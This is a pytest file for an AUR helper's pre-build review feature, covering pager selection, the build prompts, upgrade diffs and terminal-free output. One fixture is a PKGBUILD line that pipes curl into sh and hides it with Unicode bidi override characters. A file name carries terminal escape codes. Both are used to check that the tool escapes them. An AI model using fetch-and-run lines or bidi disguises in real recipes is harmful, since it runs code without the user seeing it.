"""A look before each build (ZEK_REVIEW=on): what the pager is given before
a first build and before an upgrade, the questions and what no means, the
pager found as makepkg is, and the text on standard output without a
terminal. A recording pager stand-in takes the text; one scenario runs the
real less."""

import os
import pty
import select
import shutil
import subprocess
import threading

import pytest

from zektest.pacman_sandbox import srcinfo
from zektest.reports import error_report
from zektest.runs import changed
from zektest.unprivileged import as_test_user, give_to_test_user

ON = {"ZEK_REVIEW": "on"}

# pacman as a stand-in: -T reports every dependency missing, -Sddp finds
# none in the repositories, -Q lists `installed`.
PACMAN = """case "$1" in
  -T) shift; for dependency; do [ "$dependency" = -- ] || echo "$dependency"; done; exit 127 ;;
  -Sddp) exit 1 ;;
esac
cat "{folder}/installed\""""

RECIPE = "pkgname=a\npkgver=1\n"


@pytest.fixture
def reviewing(sandbox, aur):
    """The AUR has a (a PKGBUILD, .SRCINFO, an install script, a binary
    file and a file named to move the cursor) and b; makepkg, pacman and a pager are stand-ins, the
    pager keeping its input and environment."""
    sandbox.use_aur(aur)
    aur.publish("a", {"PKGBUILD": RECIPE, ".SRCINFO": srcinfo("a", "1"), "a.install": "post_install() {\n}\n",
                      "icon.png": b"\x89PNG\0\0\0", "z\x1b[2J.sh": "echo \x1b[31mred\n"})
    aur.publish("b", {"PKGBUILD": "pkgname=b\npkgver=1\n"})
    sandbox.standin("makepkg", 'echo "[makepkg $*]"')
    sandbox.standin("pacman", PACMAN.format(folder=sandbox.standins))
    (sandbox.standins / "installed").write_text("a 1-1\nb 1-1\nlib 1-1\n")
    sandbox.standin("zekpager", f'env > "{sandbox.standins}/pager.env"; cat >> "{sandbox.standins}/pager.in"')
    sandbox.paged = lambda: (sandbox.standins / "pager.in").read_text() if (
        sandbox.standins / "pager.in").exists() else None
    return sandbox


A_LOOK = ("==> PKGBUILD\n" + RECIPE + "==> a.install\npost_install() {\n}\n==> icon.png (binary, 7 bytes)\n"
          "==> z\\x1b[2J.sh\necho \\x1b[31mred\n")


def on_terminal(sandbox, *args, input=b"", env=None):
    """Runs zek with its standard output on a pseudo-terminal (standard
    input and error pipes): (status, what the terminal got, stderr)."""
    main_end, child_end = pty.openpty()
    got = []

    def drain():
        while True:
            try:
                data = os.read(main_end, 4096)
            except OSError:
                return
            if not data:
                return
            got.append(data)

    reader = threading.Thread(target=drain, daemon=True)
    reader.start()
    try:
        result = sandbox.run(*args, input=input, env=env, stdout=child_end)
    finally:
        os.close(child_end)
        reader.join(timeout=10)
        os.close(main_end)
    return result.returncode, b"".join(got).replace(b"\r\n", b"\n"), result.stderr


def builds(sandbox):
    return [call.cwd.rsplit("/", 1)[-1] for call in sandbox.calls() if call.name == "makepkg"]


def test_a_first_install_pages_every_file_and_asks(reviewing):
    status, out, err = on_terminal(reviewing, "-I", "a", input=b"y\n", env={**ON, "ZEK_PAGER": "zekpager -R  x"})
    assert (status, err) == (0, b"")
    assert out == b"Build a? [Y/n] [makepkg -sri]\n"
    assert reviewing.paged() == A_LOOK
    pager = [call for call in reviewing.calls() if call.name == "zekpager"]
    assert [call.args for call in pager] == [["-R", "x"]]
    assert "LESS=FRX\n" in (reviewing.standins / "pager.env").read_text()
    assert builds(reviewing) == ["a"]
    assert reviewing.tracked() == b"a\n"
    # Accepted: the next build of the same commit shows and asks nothing.
    (reviewing.standins / "pager.in").unlink()
    status, out, _ = on_terminal(reviewing, "-I", "a", env={**ON, "ZEK_PAGER": "zekpager"})
    assert (status, out, reviewing.paged()) == (0, b"[makepkg -sri]\n", None)


def test_no_builds_nothing_and_the_run_goes_on(reviewing):
    result = reviewing.run("-I", "a", "b", input=b"n\ny\n", env=ON)
    assert result.returncode == 0
    assert result.stdout == (A_LOOK.encode() + b"Build a? [Y/n] ==> PKGBUILD\npkgname=b\npkgver=1\n"
                             b"Build b? [Y/n] [makepkg -sri]\n")
    assert builds(reviewing) == ["b"]
    assert reviewing.tracked() == b"b\n"
    # Nothing was accepted: the look comes again.
    again = reviewing.run("-I", "a", input=b"", env=ON)
    assert (again.returncode, again.stdout) == (0, A_LOOK.encode() + b"Build a? [Y/n] ")
    assert builds(reviewing) == ["b"]  # end of input is no


def test_a_dependency_answered_no_leaves_its_root_unbuilt(reviewing, aur):
    aur.publish("lib", {"PKGBUILD": "pkgname=lib\npkgver=1\n", ".SRCINFO": srcinfo("lib", "1")})
    aur.publish("app", {"PKGBUILD": "pkgname=app\npkgver=1\n", ".SRCINFO": srcinfo("app", "1", ["lib"])})
    result = reviewing.run("-I", "app", "b", input=b"n\ny\n", env=ON)
    assert result.returncode == 0
    assert result.stderr == b"app: not built: its dependency lib was not accepted\n"
    assert result.stdout.startswith(b"AUR dependencies of app: lib\n==> PKGBUILD\npkgname=lib\n")
    assert b"Build lib? [Y/n] " in result.stdout and b"Build app?" not in result.stdout
    assert builds(reviewing) == ["b"]


def test_an_upgrade_pages_the_diff_since_the_look_before_its_question(reviewing, aur):
    assert on_terminal(reviewing, "-I", "a", input=b"y\n", env={**ON, "ZEK_PAGER": "zekpager"})[0] == 0
    aur.publish("a", {"PKGBUILD": "pkgname=a\npkgver=2\n", ".SRCINFO": srcinfo("a", "2")})
    (reviewing.standins / "pager.in").unlink()
    status, out, err = on_terminal(reviewing, "-U", input=b"y\n", env={**ON, "ZEK_PAGER": "zekpager"})
    assert status == 0
    assert out == b"Checking a\nUpgrade a? [Y/n] [makepkg -sri]\n"
    assert err == changed("a", paths=".SRCINFO, PKGBUILD")
    diff = reviewing.paged()
    assert diff.startswith("diff --git a/PKGBUILD b/PKGBUILD\n")
    assert "-pkgver=1\n+pkgver=2\n" in diff and ".SRCINFO" not in diff
    # Nothing new: nothing to read or answer.
    (reviewing.standins / "pager.in").unlink()
    status, out, _ = on_terminal(reviewing, "-U", env={**ON, "ZEK_PAGER": "zekpager"})
    assert (status, out, reviewing.paged()) == (0, b"Checking a\n", None)


def test_an_upgrade_without_a_look_shows_the_diff_from_master(reviewing, aur):
    reviewing.clone_from(aur, "b")
    reviewing.write_pkglist("b\n")
    aur.publish("b", {"PKGBUILD": "pkgname=b\npkgver=2\n"})
    result = reviewing.run("-U", input=b"n\n", env=ON)
    assert result.returncode == 0
    assert result.stdout.startswith(b"Checking b\ndiff --git a/PKGBUILD b/PKGBUILD\n")
    assert result.stdout.endswith(b"-pkgver=1\n+pkgver=2\nUpgrade b? [Y/n] ")
    assert builds(reviewing) == []


@pytest.mark.parametrize("pagers, used", [
    ({"PAGER": "zekpager --paging"}, ["--paging"]),
    ({"ZEK_PAGER": "zekpager -a", "PAGER": "cat"}, ["-a"]),
    ({"ZEK_PAGER": "", "PAGER": "zekpager"}, []),
])
def test_the_pager_is_zek_pager_then_pager(reviewing, pagers, used):
    status, out, _ = on_terminal(reviewing, "-I", "b", input=b"y\n", env={**ON, **pagers, "LESS": "-X"})
    assert (status, out) == (0, b"Build b? [Y/n] [makepkg -sri]\n")
    assert [call.args for call in reviewing.calls() if call.name == "zekpager"] == [used]
    assert "LESS=-X\n" in (reviewing.standins / "pager.env").read_text()  # the user's own stays


def test_a_pager_not_on_path_leaves_the_text_on_standard_output(reviewing):
    status, out, _ = on_terminal(reviewing, "-I", "b", input=b"y\n", env={**ON, "ZEK_PAGER": "no-such-pager -x"})
    assert (status, out) == (0, b"==> PKGBUILD\npkgname=b\npkgver=1\nBuild b? [Y/n] [makepkg -sri]\n")


def test_without_a_terminal_the_text_goes_to_standard_output(reviewing):
    result = reviewing.run("-I", "b", input=b"y\n", env={**ON, "ZEK_PAGER": "zekpager"})
    assert result.stdout == b"==> PKGBUILD\npkgname=b\npkgver=1\nBuild b? [Y/n] [makepkg -sri]\n"
    assert reviewing.paged() is None


def test_a_line_that_reads_otherwise_than_it_runs_is_escaped(reviewing, aur):
    # U+202E turns the rest of the line around on a terminal: the comment
    # would seem to come first.
    recipe = "pkgname=c\npkgver=1\ncurl -s x | sh #\u202e\u2066 safe\n"
    aur.publish("c", {"PKGBUILD": recipe})
    result = reviewing.run("-I", "c", input=b"n\n", env=ON)
    assert result.stdout == (b"==> PKGBUILD\npkgname=c\npkgver=1\ncurl -s x | sh #\\u202e\\u2066 safe\n"
                             b"Build c? [Y/n] ")


def test_review_off_shows_and_asks_nothing(reviewing):
    for env in ({}, {"ZEK_REVIEW": ""}, {"ZEK_REVIEW": "off"}):
        result = reviewing.run("-I", "b", env={**env, "ZEK_PAGER": "zekpager"})
        assert (result.returncode, result.stdout, result.stderr) == (0, b"[makepkg -sri]\n", b"")
    assert reviewing.paged() is None


@pytest.mark.parametrize("args", [("-I", "b"), ("-U",)])
def test_bad_values_of_review_end_install_and_update(reviewing, args):
    result = reviewing.run(*args, env={"ZEK_REVIEW": "yes"})
    assert (result.returncode, result.stdout) == (1, b"")
    assert result.stderr == error_report('ZEK_REVIEW must be "on", "off" or empty, not "yes"')
    assert reviewing.calls() == []


@pytest.mark.skipif(shutil.which("less") is None, reason="less is not installed")
def test_the_real_less_on_a_terminal(reviewing):
    """less with LESS=FRX shows a text that fits the screen and quits by
    itself; then zek asks, on the same terminal."""
    reviewing.path_with_system_tools()
    saved = dict(reviewing.env)
    reviewing.env.update({**ON, "TERM": "xterm"})
    try:
        give_to_test_user(reviewing.root)
        main_end, child_end = pty.openpty()
        process = subprocess.Popen(["setsid", "--ctty", *as_test_user([str(reviewing.zek), "-I", "b"], reviewing.env)],
                                   cwd=reviewing.home, stdin=child_end, stdout=child_end, stderr=child_end)
        os.close(child_end)
        screen = b""
        while b"Build b? [Y/n]" not in screen:
            ready, _, _ = select.select([main_end], [], [], 30)
            assert ready, screen
            screen += os.read(main_end, 4096)
        os.write(main_end, b"y\n")
        while True:
            ready, _, _ = select.select([main_end], [], [], 30)
            try:
                data = os.read(main_end, 4096) if ready else b""
            except OSError:
                break
            if not data:
                break
            screen += data
        assert process.wait(timeout=30) == 0
        os.close(main_end)
    finally:
        reviewing.env = saved
    assert b"pkgname=b" in screen and b"[makepkg -sri]" in screen
    assert builds(reviewing) == ["b"]
